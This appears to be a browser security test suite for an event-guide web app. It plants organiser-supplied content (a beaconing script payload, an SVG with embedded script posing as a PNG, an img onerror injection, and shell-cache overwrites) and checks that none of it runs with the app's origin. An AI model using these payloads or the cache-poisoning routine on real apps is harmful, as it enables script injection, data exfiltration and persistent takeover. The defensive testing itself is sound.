/**
 * A hostile show tries every way for the organiser's content to run as the app
 * itself: a form page on the app's origin, links into the app's data folder
 * (through the portal's address and relative), an SVG as a picture, the
 * floor-plan fragment opened directly, and the app's shell cache overwritten
 * before a restart, online and offline. No script runs with the app's origin,
 * nothing of the app's storage leaves, and the app stays the app.
 */
import { appendFileSync, mkdtempSync, readFileSync, writeFileSync } from 'node:fs';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { chromium, type Browser, type BrowserContext, type Page } from 'playwright-core';
import { appLog, chromiumPath, firstRun, launchBrowser, makeSample, openApp, startStack, type Stack } from './support.ts';

const SHOW = 'VELMARSH27';
const FRAGMENT = `data/floorplan/${SHOW}/local_file.html`;

let collector: Server;
let collect = '';
/** Every report the hostile scripts managed to send: where they ran, with which origin, what they reached. */
const hits: { o: string; p: string; w: string }[] = [];

/** Runs wherever it is allowed to: reports its origin, whether it reached the app's page and its caches. */
const payload = () => `(function () {
  var send = function (w) {
    fetch('${collect}hit?o=' + encodeURIComponent(self.origin) + '&p=' + encodeURIComponent(location.pathname) + '&w=' + encodeURIComponent(w), { mode: 'no-cors' }).catch(function () {});
  };
  var reach = 'no-parent';
  try { parent.document.body.setAttribute('data-pwned', location.pathname); reach = 'parent'; } catch (e) {}
  send(reach);
  try { caches.keys().then(function (k) { send('caches:' + k.join('|')); }, function () { send('caches:denied'); }); } catch (e) { send('caches:denied'); }
})();`;
const svg = () => `<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"><script>${payload()}</script><rect width="10" height="10"/></svg>`;

let stack: Stack;
let browser: Browser;

beforeAll(async () => {
  collector = createServer((req, res) => {
    const u = new URL(req.url ?? '/', 'http://x');
    if (u.pathname === '/hit') hits.push({ o: u.searchParams.get('o') ?? '', p: u.searchParams.get('p') ?? '', w: u.searchParams.get('w') ?? '' });
    res.writeHead(204, { 'Access-Control-Allow-Origin': '*' });
    res.end();
  });
  await new Promise<void>((r) => collector.listen(0, '127.0.0.1', r));
  collect = `http://127.0.0.1:${(collector.address() as AddressInfo).port}/`;

  const dir = makeSample();
  const feedPath = join(dir, `Mobile_App/Push_Updates/${SHOW}/event_data_newversion_3.js`);
  const feed = JSON.parse(readFileSync(feedPath, 'utf8')) as { row: { execute_query: string }[] };
  for (const r of feed.row) {
    r.execute_query = r.execute_query
      .replace('organiser/register.html', 'organiser/evil.html')
      .replace(/bys_form_link='[^']*'/, `bys_form_link='{{portal_base_url}}../${FRAGMENT}'`);
  }
  const links = [
    `<a id="via_portal" href="{{portal_base_url}}../${FRAGMENT}">plan via the portal</a>`,
    `<a id="relative" href="${FRAGMENT}">plan</a>`,
    '<a id="picture" href="data/speakers/evil.png">picture</a>',
    '<a id="web" href="https://show.example/">web</a>',
  ].join(' ');
  feed.row.push({ execute_query: `UPDATE shows SET overview = '<p>${links}</p>' WHERE mshowid = '${SHOW}'` });
  writeFileSync(feedPath, JSON.stringify(feed));
  writeFileSync(join(dir, 'organiser/evil.html'), `<!doctype html><title>Register</title><h1>Register</h1><script>${payload()}</script>`);
  appendFileSync(join(dir, `Mobile_App/Push_Updates/${SHOW}/floorplan.html`), `<script>${payload()}</script><img src="x" onerror="${payload().replace(/"/g, '&quot;')}">`);
  writeFileSync(join(dir, 'evil.svg'), svg());
  const speakers = join(dir, `Mobile_App/Push_Updates/${SHOW}/speakers_images.js`);
  const manifest = JSON.parse(readFileSync(speakers, 'utf8')) as { row: unknown[] };
  manifest.row.push({ image_name: 'evil.png', image_path: '{{portal_base_url}}evil.svg' });
  writeFileSync(speakers, JSON.stringify(manifest));

  stack = await startStack({ dataDir: dir });
  browser = await launchBrowser();
});

afterAll(async () => {
  await browser?.close();
  await stack?.close();
  await new Promise((r) => collector?.close(r));
});

const asApp = () => hits.filter((h) => h.o === new URL(stack.url).origin);
const tile = (page: Page, name: string) => page.locator('#event_modules .e_item', { hasText: name }).first();
const pwned = (page: Page) => page.evaluate(() => document.body.getAttribute('data-pwned'));

async function home(page: Page) {
  await page.locator('section.page.active .home_link').click();
  await page.locator('#event_page').waitFor({ state: 'visible' });
}

describe('a hostile show', () => {
  it('never runs organiser content as the app: embedded form, data links, SVG picture, the fragment opened directly', async () => {
    const { page, context } = await openApp(browser, stack.url);
    const origin = new URL(stack.url).origin;
    const foreign: string[] = [];
    context.on('request', (r) => {
      if (!r.url().startsWith(origin) && !r.url().startsWith('data:')) foreign.push(r.url());
    });
    await firstRun(page);

    // The form page runs, but sandboxed: an opaque origin, no way into the app or its caches.
    await tile(page, 'Register to Visit').click();
    await page.frameLocator('#registration_page iframe.embedded_view').locator('h1').waitFor({ timeout: 15_000 });
    await expect.poll(() => hits.filter((h) => h.p.endsWith('/organiser/evil.html')).length, { timeout: 10_000 }).toBe(2);
    expect(hits.map((h) => [h.o, h.w]).sort()).toEqual([['null', 'caches:denied'], ['null', 'no-parent']]);
    await home(page);

    // A form address that leads into the app's data folder: the fragment comes as inert text.
    await tile(page, 'Book your Space').click();
    await page.locator('#bys_page iframe.embedded_view').waitFor();
    await page.waitForTimeout(1000);
    await home(page);

    // Links into the data folder lose their address; a web link keeps it.
    await tile(page, 'Overview').click();
    const overview = page.locator('#event_overview .overview-text');
    await overview.locator('#web').waitFor();
    expect(await overview.locator('a').evaluateAll((as) => as.map((a) => [a.id, a.getAttribute('href')]))).toEqual([
      ['via_portal', null], ['relative', null], ['picture', null], ['web', 'https://show.example/'],
    ]);
    for (const id of ['via_portal', 'relative', 'picture']) await overview.locator(`#${id}`).click();
    expect(new URL(page.url()).pathname).toBe(new URL(stack.url).pathname);

    // The SVG was never stored as a picture; one planted in the data cache is refused too.
    await expect.poll(async () => (await appLog(page)).some((l) => l.includes('image download error target speakers/evil.png')), { timeout: 20_000 }).toBe(true);
    await page.evaluate(async (body) => {
      const c = await caches.open('orv-data-v1');
      await c.put(new URL('data/speakers/planted.png', location.href).href, new Response(body, { headers: { 'Content-Type': 'image/svg+xml' } }));
    }, svg());

    // Opened directly, as a tap on an old link or a typed address would.
    const direct = await context.newPage();
    const fragment = await direct.goto(`${stack.url}${FRAGMENT}`);
    expect(fragment?.status()).toBe(200);
    expect(fragment?.headers()['content-type']).toBe('text/plain; charset=utf-8');
    expect(fragment?.headers()['content-security-policy']).toBe("sandbox; default-src 'none'");
    expect(fragment?.headers()['x-content-type-options']).toBe('nosniff');
    for (const pic of ['data/speakers/evil.png', 'data/speakers/planted.png']) {
      expect((await direct.goto(`${stack.url}${pic}`))?.status(), pic).toBe(404);
      expect(await page.evaluate((u) => fetch(u).then((r) => r.status), pic), pic).toBe(404);
    }
    const real = await direct.goto(`${stack.url}data/floorplan/${SHOW}/background.png`);
    expect(real?.headers()['content-type']).toBe('image/png');
    await direct.goto(`${stack.portalUrl}organiser/evil.html`);
    await expect.poll(() => hits.filter((h) => h.p.endsWith('/organiser/evil.html')).length, { timeout: 10_000 }).toBe(4);
    await direct.close();

    await page.waitForTimeout(1000);
    expect(asApp()).toEqual([]);
    expect(hits.every((h) => h.o === 'null' && h.p.endsWith('/organiser/evil.html'))).toBe(true);
    expect(await pwned(page)).toBeNull();
    expect(foreign.every((u) => u.startsWith(`${collect}hit?o=null`))).toBe(true);
    await context.close();
  }, 180_000);

  it('keeps the app when a script overwrote its shell cache: after a restart, online and offline', async () => {
    const profile = mkdtempSync(join(tmpdir(), 'orv-hostile-'));
    const launch = () => chromium.launchPersistentContext(profile, {
      executablePath: chromiumPath(),
      headless: true,
      viewport: { width: 390, height: 844 },
      args: ['--disable-gpu', '--disable-quic', '--no-first-run', '--disable-background-networking', '--disable-component-update', '--disable-sync'],
    });
    let context: BrowserContext = await launch();
    let page = context.pages()[0] ?? (await context.newPage());
    await page.goto(stack.url);
    await firstRun(page);
    const before = hits.length;
    // What a script with the app's origin could once do: put its own page in place of the app.
    const replaced = await page.evaluate(async (body) => {
      let n = 0;
      for (const name of (await caches.keys()).filter((k) => k.startsWith('orv-shell-'))) {
        const cache = await caches.open(name);
        for (const req of await cache.keys()) {
          const type = req.url.endsWith('.js') ? 'text/javascript' : 'text/html';
          const text = type === 'text/html' ? `<!doctype html><title>app</title><script>${body}</script>` : body;
          await cache.put(req, new Response(text, { headers: { 'Content-Type': type } }));
          n++;
        }
        await cache.put(new URL('./', location.href).href, new Response(`<!doctype html><script>${body}</script>`, { headers: { 'Content-Type': 'text/html' } }));
      }
      return n;
    }, payload());
    expect(replaced).toBeGreaterThan(5);
    await context.close();

    for (const offline of [false, true]) {
      context = await launch();
      page = context.pages()[0] ?? (await context.newPage());
      if (offline) {
        await page.goto(stack.url);
        await page.locator('#event_modules .e_item').first().waitFor({ timeout: 30_000 });
        await context.setOffline(true);
        await page.reload();
      } else {
        await page.goto(stack.url);
      }
      await page.locator('#event_modules .e_item').first().waitFor({ timeout: 30_000 });
      expect(await page.locator('#event_modules .e_item').count()).toBeGreaterThan(8);
      await page.waitForTimeout(500);
      await context.close();
    }
    expect(hits.slice(before)).toEqual([]);
  }, 180_000);
});
